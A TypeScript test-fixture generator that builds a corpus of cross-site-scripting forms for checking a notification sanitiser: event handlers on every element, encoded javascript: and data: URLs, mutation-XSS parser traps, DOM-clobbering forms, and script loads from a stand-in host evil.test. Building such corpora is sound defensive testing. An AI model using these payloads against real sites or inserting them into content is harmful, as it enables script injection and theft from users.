/**
 * A generated corpus of script-injection forms for the notification sanitiser: every kind
 * of element with every kind of event handler, script addresses in every attribute that
 * takes an address (with the usual encodings and disguises), the parser's own traps
 * (foreign content, comments, raw-text elements, unclosed markup), and each trap wrapped
 * in the containers that change how the rest is parsed.
 */
const elements = [
  'a', 'abbr', 'address', 'area', 'article', 'aside', 'audio', 'b', 'base', 'bdo', 'blockquote', 'body', 'br', 'button',
  'canvas', 'caption', 'code', 'col', 'details', 'dialog', 'div', 'dl', 'embed', 'fieldset', 'figure', 'font', 'form',
  'frame', 'frameset', 'h1', 'head', 'hr', 'html', 'i', 'iframe', 'image', 'img', 'input', 'isindex', 'keygen', 'label',
  'link', 'marquee', 'math', 'menu', 'meta', 'meter', 'nav', 'object', 'ol', 'option', 'p', 'picture', 'portal', 'pre',
  'progress', 'q', 'select', 'source', 'span', 'style', 'svg', 'table', 'td', 'template', 'textarea', 'time', 'track',
  'u', 'ul', 'video', 'xmp',
];
const handlers = [
  'onload', 'onerror', 'onclick', 'onmouseover', 'onfocus', 'onblur', 'onanimationstart', 'onanimationend',
  'ontransitionend', 'ontoggle', 'onbegin', 'onpageshow', 'onbeforeprint', 'onscroll', 'onwheel', 'oninput',
  'onchange', 'onsubmit', 'onpointerenter', 'onauxclick', 'oncontextmenu', 'onkeydown', 'onbeforetoggle',
  'onmessage', 'onhashchange', 'onpopstate', 'ONLOAD', 'OnError', 'onfocusin', 'oncopy',
];
const handlerCode = ['alert(1)', '"alert(1)"', "'alert(1)'", '`alert(1)`', '&#97;lert(1)'];
const addressAttributes = [
  'href', 'src', 'action', 'formaction', 'xlink:href', 'data', 'background', 'poster', 'srcdoc', 'dynsrc', 'lowsrc',
  'ping', 'cite', 'longdesc', 'codebase', 'srcset', 'style',
];
const scriptAddresses = [
  'javascript:alert(1)', 'JaVaScRiPt:alert(1)', ' javascript:alert(1)', 'java\tscript:alert(1)', 'java\nscript:alert(1)',
  '&#106;avascript:alert(1)', '&#x6A;avascript:alert(1)', 'javascript&colon;alert(1)', 'jav&#x09;ascript:alert(1)',
  '\u0001javascript:alert(1)', 'vbscript:msgbox(1)', 'data:text/html,<script>alert(1)</script>',
  'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==', 'data:image/svg+xml,<svg onload=alert(1)>',
  'livescript:alert(1)', 'javascript://%0aalert(1)', 'url(javascript:alert(1))', 'expression(alert(1))',
];
const addressElements = ['a', 'area', 'img', 'iframe', 'form', 'button', 'input', 'object', 'embed', 'video', 'svg', 'math', 'link', 'base'];
const parserTraps = [
  '<script>alert(1)</script>',
  '<scr<script>ipt>alert(1)</scr</script>ipt>',
  '<SCRIPT SRC=https://evil.test/x.js></SCRIPT>',
  '<img src=x onerror=alert(1)//',
  '<img src="x" onerror="alert(1)"',
  '<img """><script>alert(1)</script>">',
  '<!--<img src="--><img src=x onerror=alert(1)//">',
  '<svg><style><img src=x onerror=alert(1)></style></svg>',
  '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  '<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=alert(1) src=1>">',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<xmp><img src=x onerror=alert(1)></xmp>',
  '<title><img src=x onerror=alert(1)></title>',
  '<textarea><img src=x onerror=alert(1)></textarea>',
  '<template><script>alert(1)</script></template>',
  '<svg><animate onbegin=alert(1) attributeName=x dur=1s>',
  '<svg><a><animate attributeName=href values=javascript:alert(1) /><text x=20 y=20>x</text></a></svg>',
  '<svg><use href="data:image/svg+xml,<svg id=x onload=alert(1)>#x"/></svg>',
  '<svg><set attributeName=onmouseover to=alert(1)>',
  '<iframe srcdoc="<script>alert(1)</script>">',
  '<object data="javascript:alert(1)">',
  '<embed src="javascript:alert(1)">',
  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  '<base href="javascript:alert(1)//">',
  '<link rel=import href="https://evil.test/x.html">',
  '<style>@import "https://evil.test/x.css";</style>',
  '<div style="background:url(javascript:alert(1))">x</div>',
  '<div style="width:expression(alert(1))">x</div>',
  '<a href="https://veloria.dev" onclick="alert(1)">x</a>',
  '<a href="https://veloria.dev" target="_self">x</a>',
  '<details open ontoggle=alert(1)>',
  '<input autofocus onfocus=alert(1)>',
  '<select autofocus onfocus=alert(1)>',
  '<marquee onstart=alert(1)>x</marquee>',
  '<video><source onerror=alert(1)></video>',
  '<audio src=x onerror=alert(1)>',
  '<body onload=alert(1)>',
  '<img src=x:alert(alt) onerror=eval(src) alt=0>',
  '<img id="location" name="cookie" src="https://cdn.test/a.png">',
  '<form id="androidBridge"><input name="attributes"></form>',
  '<a id="Capacitor" href="https://veloria.dev">x</a>',
  '<img src="https://cdn.test/a.png" srcset="javascript:alert(1) 1x">',
  '<button formaction="javascript:alert(1)">x</button>',
  '<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;alert(1)">x</a>',
  '<a href="\x00javascript:alert(1)">x</a>',
  '<isindex type=image src=1 onerror=alert(1)>',
  '<image src=x onerror=alert(1)>',
  '<portal src="javascript:alert(1)">',
];
const wrappers = [
  (html: string) => html,
  (html: string) => `<svg>${html}</svg>`,
  (html: string) => `<math>${html}</math>`,
  (html: string) => `<table><tr><td>${html}</td></tr></table>`,
  (html: string) => `<noscript>${html}</noscript>`,
  (html: string) => `<template>${html}</template>`,
  (html: string) => `<p title="${html.replace(/"/g, '&quot;')}">t</p>`,
  (html: string) => `<select><option>${html}</option></select>`,
];

/** The corpus, each form once. */
export function injectionCorpus(): string[] {
  const vectors = new Set<string>();
  for (const element of elements) {
    for (const handler of handlers) vectors.add(`<${element} ${handler}=${handlerCode[vectors.size % handlerCode.length]}>x</${element}>`);
  }
  for (const element of addressElements) {
    for (const attribute of addressAttributes) {
      for (const address of scriptAddresses) vectors.add(`<${element} ${attribute}="${address}">x</${element}>`);
    }
  }
  for (const trap of parserTraps) for (const wrap of wrappers) vectors.add(wrap(trap));
  return [...vectors];
}

